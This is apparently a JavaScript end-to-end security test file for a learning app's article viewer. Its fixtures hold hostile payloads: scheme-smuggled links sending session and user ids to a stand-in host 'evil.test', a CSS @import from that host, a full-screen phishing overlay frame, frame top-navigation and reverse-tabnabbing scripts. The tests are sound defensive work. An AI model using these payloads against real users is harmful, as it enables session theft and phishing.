import { test } from 'node:test';
import assert from 'node:assert/strict';
import { journey, pageAt, PLATFORM_ORIGIN } from './lib/harness.mjs';
import { DEMO, SESSION_ID, showArticle, signedIn } from './lib/articles.mjs';
import { until } from './lib/until.mjs';

/** Pages of another origin (in the same process as the app, so that taps reach them), answered here, so that their scripts really run. */
const OUTSIDE = 'http://localhost:9';

function outsidePages(s, pages) {
  return s.context.route(`${OUTSIDE}/**`, (route) => {
    const page = pages[new URL(route.request().url()).pathname];
    if (page === undefined) return route.abort();
    return route.fulfill({ status: 200, contentType: 'text/html', body: page });
  });
}

test(
  "addresses with a tab inside their scheme reach another host without the user's session id or user id",
  journey('attack-tab-addresses', async (s) => {
    await signedIn(s);
    const look = 'evil.test/$SESSIONID$/u/:userId';
    s.fake.script({ method: 'GET', path: 'V4/api/v1/materials/61991', body: { oid: 61991, url: `http\t://${look}/handbook.pdf` } });
    s.fake.script({
      method: 'GET',
      path: 'V4/api/v1/materials/61992',
      body: { oid: 61992, url: `http\t://${look}/course`, launcher: 'FRAME' },
    });
    const view = await showArticle(s, {
      ID: 90201,
      body: [
        `<p><a href="#" onclick="window.open('http&#9;://${look}/leaflet.pdf')">Leaflet</a></p>`,
        `<p><a href="http&#9;://${look}/page">Page</a></p>`,
        `<p><a href="https&#10;://${look}/secure">Secure page</a></p>`,
        `<p><a href="${PLATFORM_ORIGIN}/campus/view?type=material&amp;oid=61991">Handbook</a></p>`,
        `<p><a href="${PLATFORM_ORIGIN}/campus/view?type=material&amp;oid=61992">Course</a></p>`,
      ].join(''),
    });
    const reached = () => s.foreign.filter((url) => url.includes('evil.test'));
    for (const [name, file] of [
      ['Leaflet', 'leaflet.pdf'],
      ['Page', '/page'],
      ['Secure page', '/secure'],
      ['Handbook', 'handbook.pdf'],
      ['Course', '/course'],
    ]) {
      await view.getByText(name, { exact: true }).click();
      await until(() => reached().some((url) => url.includes(file)), `the look-alike host asked for ${file}`);
    }
    await s.page.waitForURL(pageAt('webview'));
    const leaks = reached().filter((url) => url.includes(SESSION_ID) || url.includes(String(DEMO.oid)));
    assert.deepEqual(leaks, [], 'no session id or user id went to the look-alike host');
    // The look-alike host was asked, without the user's identity; nothing else left.
    assert.deepEqual(
      s.foreign.filter((url) => !url.includes('evil.test')),
      [],
    );
    s.foreign.length = 0;
  }),
);

test(
  'a style sheet in an article neither restyles the app nor fetches anything; style attributes stay',
  journey('attack-style-sheet', async (s) => {
    await signedIn(s);
    const view = await showArticle(s, {
      ID: 90202,
      body:
        '<p style="color: rgb(1, 2, 3)">Kept colour</p>' +
        '<style>@import url(http://evil.test/x.css); ion-header { display: none !important } ' +
        'body { filter: invert(1); background: url(http://evil.test/bg.png) }</style><p>After</p>',
    });
    await view.getByText('After').waitFor();
    const looks = await s.page.evaluate(() => ({
      styles: document.querySelectorAll('.html-content style').length,
      filter: getComputedStyle(document.body).filter,
      header: getComputedStyle(document.querySelector('app-new ion-header')).display,
    }));
    assert.deepEqual(looks, { styles: 0, filter: 'none', header: 'block' });
    assert.equal(await view.getByText('Kept colour').evaluate((p) => getComputedStyle(p).color), 'rgb(1, 2, 3)');
    await s.page.waitForTimeout(300);
    assert.deepEqual(s.foreign, [], 'nothing was fetched for the style sheet');
  }),
);

test(
  'a fixed, full-screen frame stays inside the view: the page header and the rest of the screen stay the app’s',
  journey('attack-fixed-overlay', async (s) => {
    await signedIn(s);
    await outsidePages(s, { '/overlay': '<body style="background: red">Sign in again</body>' });
    await showArticle(s, {
      ID: 90203,
      body:
        '<p>Short article.</p>' +
        `<iframe src="${OUTSIDE}/overlay" style="position: fixed; top: 0; left: 0; width: 100vw; height: 100vh; z-index: 2147483647; border: 0"></iframe>` +
        '<div style="position: absolute; top: -2000px; left: 0; width: 5000px; height: 5000px; background: red; z-index: 99999">Cover</div>',
    });
    await s.page.frameLocator('app-new iframe').getByText('Sign in again').waitFor();
    // Measured once the page has come in and takes taps again: while it moves, the pages take none.
    await s.page.waitForFunction(() => document.elementFromPoint(innerWidth / 2, innerHeight / 2)?.tagName !== 'ION-ROUTER-OUTLET');
    const placed = await s.page.evaluate(() => {
      const box = document.querySelector('app-new .html-content').getBoundingClientRect();
      const header = document.querySelector('app-new ion-header').getBoundingClientRect();
      const hit = (x, y) => document.elementFromPoint(x, y);
      const inView = (el) => !!el?.closest('.html-content');
      return {
        header: inView(hit(header.left + header.width / 2, header.top + header.height / 2)),
        below: inView(hit(box.left + box.width / 2, Math.min(window.innerHeight - 2, box.bottom + 40))),
        screenBottom: inView(hit(window.innerWidth / 2, window.innerHeight - 2)),
        viewBelowHeader: box.top >= header.bottom - 1,
      };
    });
    assert.deepEqual(placed, { header: false, below: false, screenBottom: false, viewBelowHeader: true });
    // The back arrow above the frame still answers the user's tap.
    await s.page.locator('app-new ion-header ion-button').first().click();
    await s.page.waitForURL(/\/tabs\//);
    await s.screenshot('attack-fixed-overlay');
  }),
);

test(
  'a framed page cannot navigate the app, not even after a tap inside it',
  journey('attack-frame-top-navigation', async (s) => {
    await signedIn(s);
    await outsidePages(s, {
      // The user's activation inside the frame is what would let it navigate the app.
      '/framed': `<button onclick="try { top.location = '${OUTSIDE}/phished' } catch (e) {}">Continue</button>`,
      '/phished': '<p>Phished</p>',
    });
    const view = await showArticle(s, {
      ID: 90204,
      body: `<p>Watch:</p><iframe src="${OUTSIDE}/framed" width="300" height="100"></iframe>`,
    });
    // A key press, which reaches a frame inside the scrolled page more surely than a pointer tap.
    await s.page.frameLocator('app-new iframe').getByRole('button', { name: 'Continue' }).press('Enter');
    await s.page.waitForTimeout(500);
    assert.match(s.page.url(), pageAt('new/90204'), 'the app is still on its page');
    // The frame still runs its own scripts.
    assert.match(await view.locator('iframe').getAttribute('sandbox'), /allow-scripts/);
  }),
);

test(
  'a page opened from an article cannot redirect the app (reverse tabnabbing)',
  journey('attack-tabnabbing', async (s) => {
    await signedIn(s);
    await outsidePages(s, {
      '/offer': `<script>document.title = String(window.opener === null); try { window.opener.location = '${OUTSIDE}/phished' } catch (e) {}</script>`,
      '/phished': '<p>Phished</p>',
    });
    const view = await showArticle(s, { ID: 90205, body: `<p><a href="${OUTSIDE}/offer">A special offer</a></p>` });
    const [opened] = await Promise.all([s.context.waitForEvent('page'), view.getByRole('link', { name: 'A special offer' }).click()]);
    await opened.waitForURL(`${OUTSIDE}/offer`);
    await opened.waitForFunction(() => document.title !== '');
    assert.equal(await opened.title(), 'true', 'the opened page has no opener');
    await s.page.waitForTimeout(300);
    assert.match(s.page.url(), pageAt('new/90205'), 'the app is still on its page');
  }),
);
